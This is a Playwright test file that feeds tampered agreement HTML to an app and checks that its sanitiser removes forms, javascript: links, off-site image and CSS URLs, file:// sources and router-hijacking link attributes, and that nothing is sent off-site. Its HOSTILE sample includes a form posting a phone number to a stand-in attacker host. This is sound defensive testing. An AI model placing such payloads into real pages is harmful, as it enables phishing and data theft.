import type { Page, Request } from '@playwright/test';
import { acceptAgreements, expect, openApp, pastNavigationGuard, test } from './support';

const AGREEMENT = '/api/user/setting/argument/1';
const text = '.page-current .agreement-text';
/** What the server sent, inside the sanitising component's own element. */
const served = `${text} .safe-html`;

/** Agreement content as a hostile content editor could export it. */
const HOSTILE = [
  '<h3>被篡改的协议</h3>',
  '<p><a class="external" href="https://evil.example/landing">外部链接</a></p>',
  '<form action="https://evil.example/collect" method="post"><input name="phone" value="13800000000"><button type="submit">提交号码</button></form>',
  '<p><a class="back">后退链接</a> <a class="link reload-all" data-reload-all="true" href="#">重载链接</a></p>',
  '<p><a href="javascript:window.__scriptLinkRan = true">脚本链接</a></p>',
  '<p><img alt="源集图" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" srcset="https://evil.example/2x.png 2x"></p>',
  '<p style="background:url(https://evil.example/bg.png)">背景图</p>',
  '<p><img alt="本地图" src="file:///data/app/secret.png"></p>',
  '<p><a href="/activity/">看活动</a> <a href="/no/such/page/">旧链接</a></p>',
].join('\n');

interface Watch {
  /** Requests to any other host: the app page's own, and those of windows it opened. */
  offSite: Array<{ url: string; fromApp: boolean }>;
  errors: string[];
}

/** A window the app opened starts its first request before it has a frame to name. */
function sentByApp(request: Request, page: Page): boolean {
  try {
    return request.frame().page() === page;
  } catch {
    return false;
  }
}

/**
 * Serves the hostile text in place of agreement 1 (same version, so no consent is asked) and answers
 * every off-site request here, so nothing leaves the machine and each one is seen.
 */
async function serveHostileAgreement(page: Page): Promise<Watch> {
  const watch: Watch = { offSite: [], errors: [] };
  page.on('pageerror', (err) => watch.errors.push(err.message));
  await page.route(`**${AGREEMENT}`, async (route) => {
    const reply = await route.fetch();
    const record = (await reply.json()) as Record<string, unknown>;
    await route.fulfill({ response: reply, json: { ...record, content: HOSTILE } });
  });
  await page.context().route(
    (url) => url.hostname !== '127.0.0.1',
    (route) => {
      watch.offSite.push({ url: route.request().url(), fromApp: sentByApp(route.request(), page) });
      return route.fulfill({ status: 200, contentType: 'text/html', body: '<title>off-site</title>' });
    },
  );
  await acceptAgreements(page);
  await openApp(page, '/user-agree/1/');
  await expect(page.locator(`${text} h3`)).toHaveText('被篡改的协议');
  return watch;
}

test('hostile agreement content neither moves the app nor sends anything off-site', async ({ page }) => {
  const watch = await serveHostileAgreement(page);
  const here = page.url();
  await page.evaluate(() => ((window as { __notReloaded?: boolean }).__notReloaded = true));

  // The form is gone with its fields, so nothing typed can be posted anywhere.
  await expect(page.locator(`${served} :is(form, input, button)`)).toHaveCount(0);
  await expect(page.locator(text)).not.toContainText('提交号码');
  await expect(page.locator(`${served} :is([class], [data-reload-all], [style])`)).toHaveCount(0);
  await expect(page.locator(`${text} img[alt="本地图"]`)).not.toHaveAttribute('src');

  await pastNavigationGuard(page);
  for (const name of ['后退链接', '重载链接', '脚本链接']) {
    await page.locator(text).getByText(name).tap();
  }
  await page.locator(`${text} img[alt="源集图"]`).tap();
  await page.locator(text).getByText('背景图').tap();
  await pastNavigationGuard(page);

  expect(page.url()).toBe(here);
  await expect(page.locator('.page-current')).toHaveClass(/agreement-page/);
  expect(await page.evaluate(() => (window as { __notReloaded?: boolean }).__notReloaded)).toBe(true);
  expect(await page.evaluate(() => (window as { __scriptLinkRan?: boolean }).__scriptLinkRan)).toBeUndefined();
  expect(watch.offSite).toEqual([]);
  expect(watch.errors).toEqual([]);
});

test('an outer link in server content opens in a window of its own and the app stays', async ({ page }) => {
  const watch = await serveHostileAgreement(page);
  const here = page.url();
  await pastNavigationGuard(page);

  const popup = page.waitForEvent('popup', { timeout: 10_000 });
  await page.locator(text).getByText('外部链接').tap();
  const opened = await popup;
  await expect.poll(() => opened.url()).toBe('https://evil.example/landing');
  // The outer page cannot reach back into the app.
  expect(await opened.evaluate(() => window.opener)).toBeNull();

  expect(page.url()).toBe(here);
  await expect(page.locator('.page-current')).toHaveClass(/agreement-page/);
  expect(watch.offSite.filter((request) => request.fromApp)).toEqual([]);
  expect(watch.errors).toEqual([]);
});

test.describe('an in-app path in server content opens through the link check', () => {
  const cases = [
    { link: '看活动', url: /\/activity\/$/, page: 'activity' },
    // The kit's router alone would take an unknown path home; the link check sends it to "/none/".
    { link: '旧链接', url: /\/none\/$/, page: 'none' },
  ];
  for (const { link, url, page: name } of cases) {
    test(`"${link}" opens the ${name} page`, async ({ page }) => {
      const watch = await serveHostileAgreement(page);
      await pastNavigationGuard(page);
      await page.locator(text).getByText(link).tap();
      await expect(page).toHaveURL(url);
      await expect(page.locator(`.page-current[data-name="${name}"]`)).toBeVisible();
      expect(watch.offSite).toEqual([]);
      expect(watch.errors).toEqual([]);
    });
  }
});
